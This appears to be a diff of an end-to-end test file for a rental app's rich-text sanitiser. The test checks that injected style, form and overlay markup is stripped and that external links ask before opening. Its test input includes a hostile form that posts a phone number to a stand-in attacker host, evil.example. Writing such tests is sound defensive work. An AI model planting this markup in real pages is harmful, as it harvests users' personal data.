@@ -1,4 +1,4 @@
-import { test, expect } from './support/fixtures'
+import { test, expect, forgiveRefusedHandlers } from './support/fixtures'
 
 type Format = Record<string, (...args: unknown[]) => string>
 
@@ -43,6 +43,8 @@ test('server rich text reaches the page with its markup and without anything tha
   }, HOSTILE)
 
   expect(result.ran).toBeNull()
+  // the page's policy reports the handlers of the hostile markup it refused while the sanitiser read it
+  forgiveRefusedHandlers(app.errors)
   const [rich, camp] = result.seen
   expect(rich).toMatchObject({
     text: '押金 < 5000元',
@@ -54,4 +56,44 @@ test('server rich text reaches the page with its markup and without anything tha
   })
   expect(camp).toMatchObject({ text: '营地', img: 'max-width:100%;border-radius:8px;', dangerous: [], scripts: 0 })
   expect(camp.imgSrc).toMatch(/^https:\/\/[^/]+\/p\/1\.png$/)
+})
+
+test('rich text keeps no style sheet, form, class or placing style, and another site opens only after the customer agreed', async ({ page, app, context }) => {
+  await app.open('/')
+  const seen = await page.evaluate(async () => {
+    const f = await (window as unknown as { __rkt: { common(): Promise<Format> } }).__rkt.common()
+    const host = document.createElement('div')
+    host.id = 'rich-host'
+    document.body.appendChild(host)
+    host.innerHTML = f.formatRichText(
+      [
+        '<style>body{display:none}</style>',
+        '<form action="https://evil.example/collect"><input name="phone"><button>提交</button></form>',
+        '<p class="rkt-footer-bar" id="app" style="position:fixed;top:0;left:0;z-index:9999;color:red;margin-top:-200px">浮层</p>',
+        '<a href="https://partner.example/activity">活动详情</a>',
+      ].join(''),
+    )
+    const p = host.querySelector('p')
+    return {
+      forbidden: host.querySelectorAll('style, form, input, button, textarea, select').length,
+      pClass: p?.getAttribute('class') ?? null,
+      pId: p?.getAttribute('id') ?? null,
+      pStyle: p?.getAttribute('style') ?? null,
+      bodyShown: getComputedStyle(document.body).display !== 'none',
+      link: host.querySelector('a')?.outerHTML ?? '',
+    }
+  })
+  expect(seen).toMatchObject({ forbidden: 0, pClass: null, pId: null, pStyle: 'color:red;', bodyShown: true })
+  expect(seen.link).toContain('data-rich-link')
+
+  const opened: string[] = []
+  context.on('page', (p) => opened.push(p.url()))
+  await page.locator('#rich-host a').click()
+  const dialog = page.locator('.rkt-modal:visible')
+  await expect(dialog).toContainText('即将离开芮柯途房车，打开外部网页 partner.example，是否继续？')
+  await dialog.getByRole('button', { name: '取消' }).click()
+  await expect(dialog).toHaveCount(0)
+  await page.waitForTimeout(200)
+  expect(opened).toEqual([])
+  await expect(page).toHaveURL(/\/pages\/index\/index$/)
 })
